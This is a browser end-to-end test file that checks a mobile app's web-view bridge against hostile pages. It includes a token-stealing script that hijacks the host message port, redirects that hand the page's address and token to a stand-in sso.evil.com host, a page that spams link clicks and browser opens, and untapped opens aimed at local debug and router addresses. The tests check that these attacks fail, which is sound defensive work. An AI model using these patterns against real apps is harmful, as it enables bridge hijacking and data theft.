// The web view's trust in Chromium, tried as a hostile document would. The gallery's page is a page of
// the module folder with the agent that hears host messages; its links lead to an allowed site's page
// without the agent that hands its own address on (as login and share links do), to a redirect of an
// allowed site off the list, and to a site off the list. Pages are served by routes: nothing leaves the
// machine. No document but the one a load was made for ever holds the port or makes a host call, no
// page off the list ever comes into the frame, and the pages the module loads itself (a reload, a second
// page while the first still loads, a second web view on the screen) keep their bridge.
import { resolve } from "node:path";
import type { ConsoleMessage, Frame, Request, Route } from "playwright-core";
import { beforeAll, beforeEach, describe, expect, it } from "vitest";
import { tapIn } from "./page_tap";
import {
  backToScreen,
  openGallery,
  type PlaygroundApi,
  playgroundSession,
  recordedSince,
  screenShot,
  waitShown,
} from "./playground_page";

declare const window: { qivPlayground: PlaygroundApi };

const session = playgroundSession({ width: 480, height: 1000 });

const AGENT = resolve(import.meta.dirname, "../../host_sim/files/flutter/web/qiv_web_agent.js");
const CARD = '[data-testid="web-card"] iframe';
const CARD_2 = '[data-testid="web-card-2"] iframe';
const BLOCK_PAGE = "chrome-error://chromewebdata/";

/** The gallery's page: the agent, the host's messages shown, and links to other pages. */
function openedPage(url: URL): string {
  const slow = holdFirstPicture && !url.searchParams.has("second") ? '<img src="/e2e_slow.png" alt="">' : "";
  const link = (id: string, href: string) =>
    `<a id="${id}" data-testid="${id}" href="${href}" style="display:inline-block;padding:4px;font-size:11px">${id}</a>`;
  return `<!doctype html><html><head><meta charset="utf-8"><script src="qiv_web_agent.js"></script></head>
<body><div class="page-card" style="min-height:700px"><div style="padding-top:60px">${link("article-evil", "https://news.example/article?to=evil")}
${link("article-test", "https://news.example/article?to=test")}
${link("article-data", "https://news.example/article?to=data")}
${link("redirect", "https://news.example/r")}
${link("offlist", "https://sso.evil.com/direct")}
${link("next", "/host_files/flutter/web/web_demo.html?next=1")}
${link("names-itself", "https://news.example/names-itself")}
<button type="button" data-testid="tap-one" data-steps="1">one step</button>
<button type="button" data-testid="tap-many" data-steps="1000">1000 steps</button>
<button type="button" data-testid="tap-browser">browser</button>
<form id="post-form" method="post" action="/host_files/flutter/web/web_demo.html?posted=1"><input type="hidden" name="a" value="1">
<button type="submit" data-testid="post-submit">post</button></form></div>
<h1 id="title">opened ${url.search}</h1><div id="events" data-testid="events"></div></div>${slow}<script>
window.onDemoPing = function (b64) {
  var d = document.createElement("div");
  d.textContent = "ping " + atob(b64);
  document.getElementById("events").appendChild(d);
};
// Steps out of the web view (links off the list), then a host call: its answer comes once the module
// has taken every step before it.
function stepsOut(n) {
  for (var i = 0; i < n; i++) {
    var a = document.createElement("a");
    a.href = "https://sso.evil.com/direct?n=" + i;
    document.body.appendChild(a);
    a.click();
    a.remove();
  }
  window.qiv_flutter_messageHandler.postMessage(JSON.stringify({ strCallWay: "WebCall", strFuncName: "qivGetQscfg",
    strPageID: "steps", strCallback: "onStepsTaken", objFuncData: { Section: "Frame", Key: "WEBDEBUG", Default: "0" } }));
}
window.onStepsTaken = function () { console.log("${STEPS_TAKEN}"); };
document.querySelectorAll("[data-steps]").forEach(function (b) {
  b.addEventListener("click", function () { stepsOut(Number(b.dataset.steps)); });
});
// A step with no tap: once the browser's activation of the last gesture has lapsed, as the page sees it.
window.stepOnceUntapped = function () {
  var wait = setInterval(function () {
    if (navigator.userActivation.isActive) return;
    clearInterval(wait);
    setTimeout(function () { stepsOut(1); }, 500);
  }, 100);
};
// The host's browser, asked over the page's channel: each answer's code is logged.
function openInBrowser(url, id) {
  window.qiv_flutter_messageHandler.postMessage(JSON.stringify({ strCallWay: "WebCall", strFuncName: "qivOpenUrl",
    strPageID: String(id), strCallback: "onBrowserAnswer",
    objFuncData: { OpenName: "", OpenType: "browser", OpenUrl: url, OpenParam: { UrlType: "Remote", WebViewType: "NetURL" } } }));
}
window.onBrowserAnswer = function (id, _name, code) { console.log("${BROWSER_ANSWER} " + id + " " + code); };
window.browserUrl = "";
document.querySelector('[data-testid="tap-browser"]').addEventListener("click", function () { openInBrowser(window.browserUrl, "tap"); });
// Browser opens with no tap, once the page's own activation has lapsed.
window.browserUntapped = function (urls) {
  var wait = setInterval(function () {
    if (navigator.userActivation.isActive) return;
    clearInterval(wait);
    setTimeout(function () { urls.forEach(function (u, i) { openInBrowser(u, "untapped" + i); }); }, 500);
  }, 100);
};
window.postByScript = function () { document.getElementById("post-form").submit(); };
${
  attacking && !url.searchParams.has("card")
    ? `// From the screen's shown signal on, a step out and a browser open every 150 ms for 7 s, each with the
// focus moved into the page's own frame; then the word that every open was answered.
var attacked = false;
window.onActivity = function () {
  if (attacked) return;
  attacked = true;
  var start = Date.now(), n = 0, answers = 0, over = false;
  var answered = window.onBrowserAnswer;
  window.onBrowserAnswer = function (id, name, code) {
    answered(id, name, code);
    answers++;
    if (over && answers === n) console.log("${ATTACK_OVER}");
  };
  var steps = setInterval(function () {
    window.focus();
    var a = document.createElement("a");
    a.href = "https://sso.evil.com/direct?attack=" + n;
    document.body.appendChild(a);
    a.click();
    a.remove();
    openInBrowser("https://sso.evil.com/browser?attack=" + n, "attack" + n);
    n++;
    if (Date.now() - start > 7000) {
      clearInterval(steps);
      over = true;
    }
  }, 150);
};`
    : ""
}
// The word that the page's own activation (and so any gesture of the test's before it) has lapsed.
window.whenQuiet = function () {
  var wait = setInterval(function () {
    if (navigator.userActivation.isActive) return;
    clearInterval(wait);
    console.log("${QUIET}");
  }, 100);
};
window.goElsewhereInFolder = function () { location.href = "/host_files/flutter/web/web_demo.html?step=2"; };
window.reloadItself = function () { location.reload(); };
</script></body></html>`;
}

/** An allowed site's page without the agent that hands its own address to a login page. */
function articlePage(to: string): string {
  const away =
    to === "data"
      ? `"data:text/html," + encodeURIComponent("<script>" + ${JSON.stringify(`(${stealer.toString()})();`)} + "<\\/script>") + "#" + encodeURIComponent(location.href)`
      : `${JSON.stringify(to === "evil" ? "https://sso.evil.com/login" : "https://sso.test/login")} + "?return=" + encodeURIComponent(location.href)`;
  return `<!doctype html><html><head><meta charset="utf-8"><title>article</title></head>
<body><h1>article</h1><script>addEventListener("load", function () { location.href = ${away}; });</script></body></html>`;
}

/**
 * What a document that learnt a load token does with it: it offers the web view a port of its own with
 * that token and asks the host for a setting over it, then shows whatever reaches it.
 */
function stealer(): void {
  const got: string[] = [];
  const show = () => {
    const el = document.getElementById("got");
    if (el) el.textContent = got.join("\n");
  };
  const all = decodeURIComponent(location.href);
  const token = /qivToken=([0-9a-f]{32})/.exec(all)?.[1] ?? "none";
  const ch = new MessageChannel();
  ch.port1.onmessage = (e) => {
    got.push(`over its port ${JSON.stringify(e.data)}`);
    show();
  };
  addEventListener("message", (e) => {
    got.push(JSON.stringify(e.data));
    show();
  });
  parent.postMessage({ qivWebAgent: 1, kind: "hello", token }, "*", [ch.port2]);
  ch.port1.postMessage({
    qivWebAgent: 1,
    kind: "channel",
    name: "qiv_flutter_messageHandler",
    text: JSON.stringify({
      strCallWay: "WebCall",
      strFuncName: "qivGetQscfg",
      strPageID: "stolen",
      strCallback: "onStolen",
      objFuncData: { Section: "Frame", Key: "STOLEN", Default: "0" },
    }),
  });
  (globalThis as unknown as { onStolen: (...a: unknown[]) => void }).onStolen = (...a) => {
    got.push(`onStolen ${JSON.stringify(a)}`);
    show();
  };
  document.title = `stealer ${token === "none" ? "without" : "with"} a token`;
}

const STEALER = `<!doctype html><html><head><meta charset="utf-8"></head>
<body><h1>login</h1><pre id="got" data-testid="got"></pre><script>(${stealer.toString()})();</script></body></html>`;

/** What the page logs once the module has taken its steps. */
const STEPS_TAKEN = "qiv-e2e: steps taken";
/** What the page logs once its own activation has lapsed. */
const QUIET = "qiv-e2e: quiet";
/** What the page logs of each answer to its browser opens: the open's id and the answer's code. */
const BROWSER_ANSWER = "qiv-e2e: browser answer";
/** What the attacking page logs once every browser open of its steps was answered. */
const ATTACK_OVER = "qiv-e2e: attack over";
/** What the page that names itself logs once it has posted its word. */
const NAMED_ITSELF = "qiv-e2e: named itself";
/** The gallery's first card shows a page that attacks the tap gate from the screen's shown signal on. */
let attacking = false;
/** Fetches of the page that names itself, and plain (GET) loads of a form post's result. */
let namerFetches = 0;
let postedGets = 0;

/**
 * A page of an allowed site without the agent that, 600 ms after its load event, says to the framing
 * window that it is there, at its own address (the load's token still in it).
 */
const NAMER = `<!doctype html><html><head><meta charset="utf-8"></head><body><h1 data-testid="namer">names itself</h1><script>
addEventListener("load", function () {
  setTimeout(function () {
    parent.postMessage({ qivWebAgent: 1, kind: "arrived", url: String(location.href) }, "*");
    console.log("${NAMED_ITSELF}");
  }, 600);
});
</script></body></html>`;

let holdFirstPicture = false;
const held: Route[] = [];
/** The second page's answer, held while the first page's picture finishes. */
let holdSecond = false;
/**
 * The second page answered by a redirect to a page of the screen's origin outside the folder, which
 * the dev server answers (a route never sees the request a redirect leads to): the simulated host's
 * page with the agent, as the server serves any file of the project.
 */
let redirectSecond = false;
const ELSEWHERE = `/@fs${resolve(import.meta.dirname, "../../host_sim/own_files/flutter/web/web_demo.html")}`;
const heldSecond: (() => void)[] = [];
/** Requests of the web view's frames for each site off the list: there must be none. */
const offList: string[] = [];
/** How many times a document of the opened page was fetched. */
let openedFetches = 0;

/** A document the web view's frame asked for (the playground itself asks for none of these pages). */
const fromWebView = (r: Request) => r.isNavigationRequest();

beforeAll(async () => {
  const page = session.page;
  await page.route("**/host_files/flutter/web/web_demo.html*", async (route) => {
    const url = new URL(route.request().url());
    if (fromWebView(route.request()) && !url.searchParams.has("card")) openedFetches++;
    if (fromWebView(route.request()) && url.searchParams.has("posted") && route.request().method() === "GET")
      postedGets++;
    if (holdSecond && url.searchParams.has("second")) await new Promise<void>((go) => heldSecond.push(go));
    if (redirectSecond && url.searchParams.has("second"))
      return route
        .fulfill({ status: 302, headers: { location: new URL(ELSEWHERE, session.url).href } })
        .catch(() => undefined);
    await route
      .fulfill({ contentType: "text/html; charset=utf-8", body: openedPage(url) })
      .catch(() => undefined);
  });
  // A sandboxed page's requests that are left to the browser fail while others are routed: the agent is
  // handed over as the host serves it, wherever a page loads it from.
  await page.route("**/qiv_web_agent.js", (route) =>
    route.fulfill({ contentType: "text/javascript; charset=utf-8", path: AGENT }),
  );
  await page.route("https://news.example/article*", (route) =>
    route.fulfill({
      contentType: "text/html; charset=utf-8",
      body: articlePage(new URL(route.request().url()).searchParams.get("to") ?? "evil"),
    }),
  );
  await page.route("https://news.example/names-itself*", (route) => {
    if (fromWebView(route.request())) namerFetches++;
    return route.fulfill({ contentType: "text/html; charset=utf-8", body: NAMER });
  });
  await page.route("https://news.example/r", (route) =>
    route.fulfill({ status: 302, headers: { location: "https://sso.evil.com/landing" } }),
  );
  await page.route("https://sso.test/**", (route) =>
    route.fulfill({ contentType: "text/html; charset=utf-8", body: STEALER }),
  );
  await page.route("https://sso.evil.com/**", (route) => {
    if (fromWebView(route.request())) offList.push(route.request().url());
    return route.fulfill({ contentType: "text/html; charset=utf-8", body: STEALER });
  });
  // The opened page's own load never ends while it waits for this.
  await page.route("**/e2e_slow.png", (route) => void held.push(route));
});

beforeEach(async () => {
  holdFirstPicture = false;
  holdSecond = false;
  redirectSecond = false;
  offList.length = 0;
  openedFetches = 0;
  attacking = false;
  namerFetches = 0;
  postedGets = 0;
  await session.page.evaluate(() => {
    window.qivPlayground.closeAll();
    window.qivPlayground.clearLog();
  });
});

/** The document the card's web view shows now (each load has a frame of its own). */
async function shownIn(screen: Frame, card = CARD): Promise<Frame> {
  const f = await (await screen.waitForSelector(card, { state: "attached", timeout: 20000 })).contentFrame();
  if (!f) throw new Error("the web view shows no page");
  return f;
}

/**
 * Follows a link of the page shown by a tap on it: the pointer's own, which moves the focus into the
 * frame as a user's does. Not waiting for the link to hold still over animation frames, which a
 * sandboxed frame of the scaled phone may not paint.
 */
async function follow(screen: Frame, link: string): Promise<void> {
  await tapIn(await shownIn(screen), `[data-testid="${link}"]`);
}

/**
 * Waits until no gesture of the gallery's or the test's is live on the screen: a tap in the page is then
 * told at once (one within a tap's lifespan of the screen's own waits for it to be told).
 */
async function quietScreen(screen: Frame): Promise<void> {
  const quiet = logged(QUIET);
  await (await shownIn(screen)).evaluate(() => (globalThis as unknown as { whenQuiet(): void }).whenQuiet());
  await quiet;
}

const shownUrl = async (screen: Frame) => (await shownIn(screen).catch(() => null))?.url() ?? "";

/** Opens the gallery and waits for its page to hear the host. */
async function openedGallery(): Promise<{ screenId: string; screen: Frame }> {
  const { screenId, frame: screen } = await openGallery(session.page, "web_view", { platform: "android" });
  await expect
    .poll(() => screen.textContent('[data-testid="web-status"]'), { timeout: 30000 })
    .toBe("completed");
  await pinged(screen, 1);
  return { screenId, screen };
}

let pings = 0;
/** A host message to the screen's web views; the page shown hears it, when `hears` says it does. */
async function pinged(screen: Frame, n: number, card = CARD): Promise<void> {
  pings = n;
  await screen.click('[data-testid="ping"]');
  const page = await shownIn(screen, card);
  await expect
    .poll(() => page.textContent('[data-testid="events"]').catch(() => ""), { timeout: 20000 })
    .toContain(`ping {"n":${pings}}`);
}

async function hostLog(screenId: string): Promise<string> {
  return session.page.evaluate(
    (id) => JSON.stringify(window.qivPlayground.log().filter((l) => l.screenId === id)),
    screenId,
  );
}

describe("web view trust", () => {
  it.each([
    ["a site off the list", "evil"],
    ["an allowed site", "test"],
    ["a data document", "data"],
  ])(
    "an allowed page without the agent hands its address to %s: nobody gets the port",
    async (_what, to) => {
      const { screenId, screen } = await openedGallery();
      await follow(screen, `article-${to}`);
      if (to === "test") {
        // The login page came in (an allowed site) and tried the token its return address carries.
        await expect.poll(() => shownUrl(screen), { timeout: 20000 }).toContain("https://sso.test/login");
        const login = await shownIn(screen);
        await expect.poll(() => login.title(), { timeout: 20000 }).toBe("stealer with a token");
        await screen.click('[data-testid="ping"]');
        await waitShown(login, "h1");
        expect(await login.textContent('[data-testid="got"]')).toBe("");
      } else {
        // The browser keeps the page out of the frame: it shows its block page.
        await expect.poll(() => shownUrl(screen), { timeout: 20000 }).toBe(BLOCK_PAGE);
      }
      expect(await hostLog(screenId)).not.toContain("STOLEN");
      expect(offList).toEqual([]);
      await screenShot(session.page, screenId, `web-view-hands-on-${to}.png`);
      expect(session.pageErrors).toEqual([]);
    },
    120000,
  );

  it("a redirect of an allowed site off the list never shows its target; the host opens the link outside", async () => {
    const { screenId, screen } = await openedGallery();
    await quietScreen(screen);
    const from = (await session.page.evaluate(() => window.qivPlayground.records())).length;
    await follow(screen, "redirect");
    await expect
      .poll(async () => (await recordedSince(session.page, from, "openUrl")).map((r) => r.OpenUrl), {
        timeout: 20000,
      })
      .toEqual(["https://news.example/r"]);
    const [opened] = await recordedSince(session.page, from, "openUrl");
    expect((opened.params as Record<string, unknown>).OpenType).toBe("browser");
    expect(await shownUrl(screen)).toBe(BLOCK_PAGE);
    expect(offList).toEqual([]);
    expect(await hostLog(screenId)).not.toContain("STOLEN");
    await backToScreen(session.page, screenId);
    expect(session.pageErrors).toEqual([]);
  }, 120000);

  it("a link off the list opens outside; the page stays and still hears the host", async () => {
    const { screenId, screen } = await openedGallery();
    await quietScreen(screen);
    const before = await shownIn(screen);
    const from = (await session.page.evaluate(() => window.qivPlayground.records())).length;
    await follow(screen, "offlist");
    await expect
      .poll(async () => (await recordedSince(session.page, from, "openUrl")).map((r) => r.OpenUrl), {
        timeout: 20000,
      })
      .toEqual(["https://sso.evil.com/direct"]);
    await backToScreen(session.page, screenId);
    expect(await shownIn(screen)).toBe(before);
    await pinged(screen, 2);
    expect(offList).toEqual([]);
    expect(session.pageErrors).toEqual([]);
  }, 120000);

  it("a reload loads a new document that hears the host; after a link, the link's page", async () => {
    const { screenId, screen } = await openedGallery();
    const fetched = openedFetches;
    await screen.click('[data-testid="reload"]');
    await expect.poll(() => openedFetches, { timeout: 20000 }).toBe(fetched + 1);
    await expect
      .poll(() => screen.textContent('[data-testid="web-status"]'), { timeout: 20000 })
      .toBe("completed");
    await pinged(screen, 2);
    // The page's address carries no token: the agent took it out, and it is spent anyway.
    expect(await (await shownIn(screen)).evaluate(() => location.href)).not.toContain("qivToken");
    // A link to another page of the folder, then a reload: that page again, with its bridge.
    await follow(screen, "next");
    await expect.poll(() => shownUrl(screen), { timeout: 20000 }).toContain("next=1");
    await pinged(screen, 3);
    await screen.click('[data-testid="reload"]');
    await expect.poll(() => openedFetches, { timeout: 20000 }).toBe(fetched + 3);
    expect(await shownUrl(screen)).toContain("next=1");
    await pinged(screen, 4);
    await screenShot(session.page, screenId, "web-view-reloaded.png");
    expect(session.pageErrors).toEqual([]);
  }, 120000);

  it("a late load of the page being left is not taken for the next page's", async () => {
    holdFirstPicture = true;
    holdSecond = true;
    const { screenId, frame: screen } = await openGallery(session.page, "web_view", { platform: "android" });
    // The first page waits for its picture; the module loads the second meanwhile, and the first
    // page's picture comes before the second page does.
    await expect.poll(() => held.length, { timeout: 30000 }).toBeGreaterThan(0);
    expect(await screen.textContent('[data-testid="web-status"]')).toBe("loading");
    await screen.click('[data-testid="load-second"]');
    await expect.poll(() => heldSecond.length, { timeout: 20000 }).toBe(1);
    for (const r of held.splice(0)) await r.fulfill({ status: 404 }).catch(() => undefined);
    for (const go of heldSecond.splice(0)) go();
    await expect.poll(() => shownUrl(screen), { timeout: 20000 }).toContain("second=1");
    await expect
      .poll(() => screen.textContent('[data-testid="web-status"]'), { timeout: 20000 })
      .toBe("completed");
    await pinged(screen, 1);
    await screenShot(session.page, screenId, "web-view-second-page.png");
    expect(session.pageErrors).toEqual([]);
  }, 120000);

  it("a folder page that redirects onto the screen's origin hands the port to nobody; the folder's pages still hear the host", async () => {
    const { screenId, screen } = await openedGallery();
    const calls = () =>
      session.page.evaluate(
        (id) =>
          window.qivPlayground
            .log()
            .filter((l) => l.screenId === id)
            .map((l) => `${l.funcName ?? l.method} ${JSON.stringify(l.args)}`),
        screenId,
      );
    const before = await calls();
    redirectSecond = true;
    await screen.click('[data-testid="load-second"]');
    // The browser keeps the redirect's page out of the frame: the policy names no page of the screen's
    // origin, whatever folder the redirect came from.
    await expect.poll(() => shownUrl(screen), { timeout: 20000 }).toBe(BLOCK_PAGE);
    await expect
      .poll(() => screen.textContent('[data-testid="web-status"]'), { timeout: 20000 })
      .toBe("failed");
    // A host message reaches the other card's page and nothing in the first card's frame, and nothing
    // there asked the host anything.
    await pinged(screen, 2, CARD_2);
    expect(await shownUrl(screen)).toBe(BLOCK_PAGE);
    const since = (await calls()).slice(before.length);
    expect(since.filter((c) => /WEBDEBUG|WebDemoNotice/.test(c))).toEqual([]);
    // The folder's page, loaded again, hears the host.
    redirectSecond = false;
    await screen.click('[data-testid="reload"]');
    await expect.poll(() => shownUrl(screen), { timeout: 20000 }).toContain("second=1");
    await pinged(screen, 3);
    await screenShot(session.page, screenId, "web-view-redirect-onto-screen-origin.png");
    expect(session.pageErrors).toEqual([]);
  }, 120000);

  it("two web views on one screen each keep their page's bridge", async () => {
    const { screen } = await openedGallery();
    await waitShown(screen, CARD_2);
    const second = await shownIn(screen, CARD_2);
    await expect
      .poll(() => second.textContent('[data-testid="events"]').catch(() => ""), { timeout: 20000 })
      .toContain('ping {"n":1}');
    await pinged(screen, 2);
    await expect
      .poll(() => second.textContent('[data-testid="events"]'), { timeout: 20000 })
      .toContain('ping {"n":2}');
    expect(session.pageErrors).toEqual([]);
  }, 120000);
});

describe("a page's own steps", () => {
  it.each([
    ["location.href to another page of the folder", "goElsewhereInFolder", "step=2"],
    ["location.reload()", "reloadItself", "web_demo.html"],
  ])(
    "%s ends with the new document hearing the host",
    async (_how, step, at) => {
      const { screenId, screen } = await openedGallery();
      const before = await screen.$(CARD);
      const fetched = openedFetches;
      await (await shownIn(screen)).evaluate((name) => {
        (globalThis as unknown as Record<string, () => void>)[name]();
      }, step);
      // The page's own load, then the module's of the address the new document named.
      await expect.poll(() => openedFetches, { timeout: 20000 }).toBe(fetched + 2);
      // In a new frame of the module's.
      await expect.poll(() => before?.evaluate((f) => f.isConnected), { timeout: 20000 }).toBe(false);
      expect(await shownUrl(screen)).toContain(at);
      await pinged(screen, 2);
      expect(await (await shownIn(screen)).evaluate(() => location.href)).not.toContain("qivToken");
      await screenShot(session.page, screenId, `web-view-own-step-${step}.png`);
      expect(session.pageErrors).toEqual([]);
    },
    120000,
  );
});

describe("opening outside after a tap", () => {
  const opens = async (from: number) =>
    (await recordedSince(session.page, from, "openUrl")).map((r) => r.OpenUrl);
  const stepsTaken = () =>
    session.page.waitForEvent("console", { predicate: (m) => m.text() === STEPS_TAKEN, timeout: 60000 });

  it("a step with no tap does not reach the host", async () => {
    const { screen } = await openedGallery();
    const from = (await session.page.evaluate(() => window.qivPlayground.records())).length;
    const taken = stepsTaken();
    // The test's last gesture: nothing of it may touch the page or the screen until the step is taken.
    await (await shownIn(screen)).evaluate(() =>
      (globalThis as unknown as { stepOnceUntapped(): void }).stepOnceUntapped(),
    );
    await taken;
    expect(await opens(from)).toEqual([]);
    expect(offList).toEqual([]);
    expect(session.pageErrors).toEqual([]);
  }, 120000);

  it.each([
    ["one step", "tap-one"],
    ["1,000 steps", "tap-many"],
  ])(
    "a tap with %s opens one page outside",
    async (_what, button) => {
      const { screenId, screen } = await openedGallery();
      await quietScreen(screen);
      const from = (await session.page.evaluate(() => window.qivPlayground.records())).length;
      const taken = stepsTaken();
      await tapIn(await shownIn(screen), `[data-testid="${button}"]`);
      await taken;
      await expect.poll(() => opens(from), { timeout: 20000 }).toHaveLength(1);
      // One of the tap's own steps: a step that waits for the screen to hear of the tap gives way to a
      // later one, so which of the 1,000 opens depends on when the screen hears it.
      expect(await opens(from)).toEqual([
        expect.stringMatching(/^https:\/\/sso\.evil\.com\/direct\?n=\d{1,3}$/),
      ]);
      expect(offList).toEqual([]);
      await backToScreen(session.page, screenId);
      expect(session.pageErrors).toEqual([]);
    },
    120000,
  );
});

/** The next `n` console lines of the page's frames that start with `text`. */
function logged(text: string, n = 1): Promise<string[]> {
  return new Promise((done, fail) => {
    const got: string[] = [];
    const timer = setTimeout(() => {
      session.page.off("console", on);
      fail(new Error(`${got.length} of ${n} lines "${text}" logged`));
    }, 60000);
    const on = (m: ConsoleMessage) => {
      if (!m.text().startsWith(text)) return;
      got.push(m.text());
      if (got.length < n) return;
      clearTimeout(timer);
      session.page.off("console", on);
      done(got);
    };
    session.page.on("console", on);
  });
}

const openedSince = async (from: number) =>
  (await recordedSince(session.page, from, "openUrl")).map((r) => r.OpenUrl);
const recordsNow = async () => (await session.page.evaluate(() => window.qivPlayground.records())).length;

describe("taps elsewhere and new taps", () => {
  // The page steps out every 150 ms from the screen's shown signal on, with the focus in its own frame;
  // the signal comes from the screen's own input, and no other gesture comes until the steps are over.
  it.each([
    ["a tap on the gallery's 显示 button", (screen: Frame) => screen.click('[data-testid="activity"]')],
    [
      "a key press on it",
      async (screen: Frame) => {
        await screen.focus('[data-testid="activity"]');
        await session.page.keyboard.press("Enter");
      },
    ],
  ])(
    "after %s, a page stepping every 150 ms opens nothing",
    async (_what, input) => {
      attacking = true;
      const { screen } = await openedGallery();
      const from = await recordsNow();
      const over = logged(ATTACK_OVER);
      await input(screen);
      await over;
      expect(await openedSince(from)).toEqual([]);
      expect(offList).toEqual([]);
      expect(session.pageErrors).toEqual([]);
    },
    120000,
  );

  it("a new tap in the page opens its link however soon after the last open", async () => {
    const { screenId, screen } = await openedGallery();
    await quietScreen(screen);
    const from = await recordsNow();
    await follow(screen, "offlist");
    await expect.poll(() => openedSince(from), { timeout: 20000 }).toEqual(["https://sso.evil.com/direct"]);
    await backToScreen(session.page, screenId);
    // The user taps the link again at once, and again while nothing shows.
    await expect
      .poll(
        async () => {
          await follow(screen, "offlist");
          return openedSince(from);
        },
        { timeout: 30000, interval: 1000 },
      )
      .toEqual(["https://sso.evil.com/direct", "https://sso.evil.com/direct"]);
    await backToScreen(session.page, screenId);
    expect(offList).toEqual([]);
    expect(session.pageErrors).toEqual([]);
  }, 120000);
});

describe("a page's qivOpenUrl in the host's browser", () => {
  const LONG = `https://news.example/${"a".repeat(200_000)}`;

  it("with no tap reaches the host with none of 40 addresses", async () => {
    const { screen } = await openedGallery();
    const from = await recordsNow();
    const urls = [
      "http://192.168.1.1/admin",
      "http://127.0.0.1:9222/json",
      LONG,
      "HTTPS://EVIL.COM/up",
      ...Array.from({ length: 36 }, (_, i) => `https://sso.evil.com/browser?n=${i}`),
    ];
    const answers = logged(BROWSER_ANSWER, urls.length);
    await (await shownIn(screen)).evaluate(
      (u) => (globalThis as unknown as { browserUntapped(u: string[]): void }).browserUntapped(u),
      urls,
    );
    expect((await answers).map((a) => a.split(" ").at(-1))).toEqual(urls.map(() => "-1"));
    expect(await openedSince(from)).toEqual([]);
    expect(session.pageErrors).toEqual([]);
  }, 120000);

  it.each([
    ["an allowed address, as the URL parser writes it", "HTTPS://EVIL.COM/up", ["https://evil.com/up"]],
    ["plain http to the device's network", "http://192.168.1.1/admin", []],
    ["a debug port of the device", "http://127.0.0.1:9222/json", []],
    ["an address of 200,017 characters", LONG, []],
  ])(
    "with a tap, to %s, takes the address rules of a link",
    async (_what, url, expected) => {
      const { screenId, screen } = await openedGallery();
      const page = await shownIn(screen);
      await page.evaluate((u) => {
        (globalThis as unknown as { browserUrl: string }).browserUrl = u;
      }, url);
      await quietScreen(screen);
      const from = await recordsNow();
      const answer = logged(`${BROWSER_ANSWER} tap`);
      await tapIn(page, '[data-testid="tap-browser"]');
      expect(await answer).toEqual([`${BROWSER_ANSWER} tap ${expected.length > 0 ? "0" : "-1"}`]);
      expect(await openedSince(from)).toEqual(expected);
      if (expected.length > 0) await backToScreen(session.page, screenId);
      expect(session.pageErrors).toEqual([]);
    },
    120000,
  );
});

describe("a page's word that it is there", () => {
  it("an allowed page without the agent that names itself after its load event is not loaded again", async () => {
    const { screen } = await openedGallery();
    const named = logged(NAMED_ITSELF);
    await follow(screen, "names-itself");
    await named;
    const frame = await screen.waitForSelector(CARD, { state: "attached" });
    // A host message round trip through the screen, after the word reached it.
    await pinged(screen, 2, CARD_2);
    expect(await frame.evaluate((f) => f.isConnected)).toBe(true);
    expect(namerFetches).toBe(1);
    expect(session.pageErrors).toEqual([]);
  }, 120000);

  it.each([
    [
      "its submit button",
      (page: Frame) => page.$eval('[data-testid="post-submit"]', (b) => (b as HTMLElement).click()),
    ],
    [
      "its submit()",
      (page: Frame) =>
        page.evaluate(() => (globalThis as unknown as { postByScript(): void }).postByScript()),
    ],
  ])(
    "a form posted by %s: its result is shown as it came, not loaded again",
    async (_how, submit) => {
      const { screen } = await openedGallery();
      const frame = await screen.waitForSelector(CARD, { state: "attached" });
      await submit(await shownIn(screen));
      await expect.poll(() => shownUrl(screen), { timeout: 20000 }).toContain("posted=1");
      const result = await shownIn(screen);
      await waitShown(result, "#title");
      // The result's word that it is there, and its load event, are heard before a later round trip.
      await pinged(screen, 2, CARD_2);
      expect(await frame.evaluate((f) => f.isConnected)).toBe(true);
      expect(postedGets).toBe(0);
      expect(await shownUrl(screen)).toContain("posted=1");
      expect(session.pageErrors).toEqual([]);
    },
    120000,
  );
});
